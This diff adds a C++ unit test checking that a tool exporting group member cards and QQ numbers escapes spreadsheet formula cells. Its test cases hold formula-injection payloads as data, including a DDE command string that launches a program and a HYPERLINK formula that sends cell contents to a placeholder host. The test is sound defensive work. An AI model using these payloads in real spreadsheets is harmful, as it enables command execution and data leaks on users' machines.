@@ -110,6 +110,104 @@ TEST_F(ResultWriterTest, OlderCardFilesAreConvertedByRuleAndTheCurrentOneFromIts
     EXPECT_EQ(readBytes(sheet(kEmailSheetFolder, card)), fixture("record/email-sheet.txt"));
 }
 
+// Cards that a spreadsheet would run as formulas: the sheets of both variants, and the card file
+// of an earlier run converted again, start such cells with "'"; the lists keep every card as the
+// page shows it.
+TEST_F(ResultWriterTest, CardsASpreadsheetWouldRunAreTextInTheSheetsAndUnchangedInTheLists) {
+    const struct {
+        MemberCells row;
+        std::string cardLine;         // record card file
+        std::string sheetLine;        // record number sheet
+        std::string stagedCardLine;   // staged card file
+        std::string stagedSheetLine;  // staged number sheet
+    } cases[] = {
+        {{"=1+1", "小张", "10001"},
+         "=1+1,小张,10001。",
+         "'=1+1\t小张\t10001",
+         "=1+1(小张)：10001",
+         "'=1+1(小张)\t10001"},
+        {{"李四", "@SUM(1,2)", "10002"},
+         "李四,@SUM(1,2),10002。",
+         "李四\t'@SUM(1,2)\t10002",
+         "李四(@SUM(1,2))：10002",
+         "李四(@SUM(1,2))\t10002"},
+        {{"+1+1", "-1+1", "10003"},
+         "+1+1,-1+1,10003。",
+         "'+1+1\t'-1+1\t10003",
+         "+1+1(-1+1)：10003",
+         "'+1+1(-1+1)\t10003"},
+        {{"王五", "=HYPERLINK(\"http://x\"&A1,\"点我\")", "10004"},
+         "王五,=HYPERLINK(\"http://x\"&A1,\"点我\"),10004。",
+         "王五\t'=HYPERLINK(\"http://x\"&A1,\"点我\")\t10004",
+         "王五(=HYPERLINK(\"http://x\"&A1,\"点我\"))：10004",
+         "王五(=HYPERLINK(\"http://x\"&A1,\"点我\"))\t10004"},
+        // The spaces around a card go before it reaches a cell.
+        {{" =cmd|' /C calc'!A0 ", "赵六", "10005"},
+         "=cmd|' /C calc'!A0,赵六,10005。",
+         "'=cmd|' /C calc'!A0\t赵六\t10005",
+         "=cmd|' /C calc'!A0(赵六)：10005",
+         "'=cmd|' /C calc'!A0(赵六)\t10005"},
+        {{"", "=1+1", "10006"},
+         ",=1+1,10006。",
+         "\t'=1+1\t10006",
+         "(=1+1)：10006",
+         "(=1+1)\t10006"},
+    };
+    MemberRows rows;
+    std::string addresses, numbers, card, sheet, emailSheet, stagedCard, stagedSheet,
+        stagedEmailSheet;
+    for (const auto& c : cases) {
+        rows.push_back(c.row);
+        addresses += *c.row.number + "@qq.com\r\n";
+        numbers += *c.row.number + "\r\n";
+        card += c.cardLine + "\r\n";
+        sheet += c.sheetLine + "\r\n";
+        emailSheet += c.sheetLine + "@qq.com\r\n";
+        stagedCard += c.stagedCardLine + "\r\n";
+        stagedSheet += c.stagedSheetLine + "\r\n";
+        stagedEmailSheet += c.stagedSheetLine + "@qq.com\r\n";
+    }
+    // Every file ends with an empty line; the record sheets carry the card file's one as well.
+    const auto bytesOf = [](const std::string& lines) { return encodeAnsi(lines + "\r\n"); };
+
+    ASSERT_TRUE(
+        writeStagedResults(target_, buildScanLists(rows, ScanVariant::Staged, kSuffix), kSuffix)
+            .empty());
+    EXPECT_EQ(readBytes(file(FileRole::Address)), bytesOf(addresses));
+    EXPECT_EQ(readBytes(file(FileRole::Number)), bytesOf(numbers));
+    EXPECT_EQ(readBytes(file(FileRole::StagedCard)), bytesOf(stagedCard));
+    EXPECT_EQ(readBytes(file(FileRole::StagedNumberSheet)), bytesOf(stagedSheet));
+    EXPECT_EQ(readBytes(file(FileRole::StagedEmailSheet)), bytesOf(stagedEmailSheet));
+
+    TempFolder otherApp;
+    createResultFolders(otherApp.str());
+    target_.appFolder = otherApp.str();
+    ASSERT_TRUE(
+        writeRecordResults(target_, buildScanLists(rows, ScanVariant::Record, kSuffix)).empty());
+    const fs::path cards = otherApp.path() / pathFromUtf8(kCardFolder);
+    const std::string current =
+        resultFileName(FileRole::RecordCard, NameForm::GroupNamed, "测试群", "12345");
+    EXPECT_EQ(readBytes(cards / pathFromUtf8(current)), bytesOf(card));
+    EXPECT_EQ(readBytes(otherApp.path() / pathFromUtf8(kEmailFolder) /
+                        pathFromUtf8(resultFileName(FileRole::Address, NameForm::GroupNamed,
+                                                    "测试群", "12345"))),
+              bytesOf(addresses));
+    // The same card file as a group of an earlier run, converted by rule rather than from rows.
+    fs::copy_file(cards / pathFromUtf8(current),
+                  cards / pathFromUtf8("旧群群(999)成员群名片(昵称).txt"));
+    ASSERT_TRUE(convertCardFolder(otherApp.str(), current, rows, kSuffix, [] {
+                    return true;
+                }).failures.empty());
+    for (const std::string& cardName : {current, std::string("旧群群(999)成员群名片(昵称).txt")}) {
+        SCOPED_TRACE(cardName);
+        const std::string xls = cardName.substr(0, cardName.size() - 4) + ".xls";
+        EXPECT_EQ(readBytes(otherApp.path() / pathFromUtf8(kNumberSheetFolder) / pathFromUtf8(xls)),
+                  bytesOf(sheet + "\r\n"));
+        EXPECT_EQ(readBytes(otherApp.path() / pathFromUtf8(kEmailSheetFolder) / pathFromUtf8(xls)),
+                  bytesOf(emailSheet + "\r\n"));
+    }
+}
+
 TEST_F(ResultWriterTest, PageWithoutMembersGivesFilesOfOneEmptyLine) {
     const ScanLists staged = buildScanLists({}, ScanVariant::Staged, kSuffix);
     writeStagedResults(target_, staged, kSuffix);
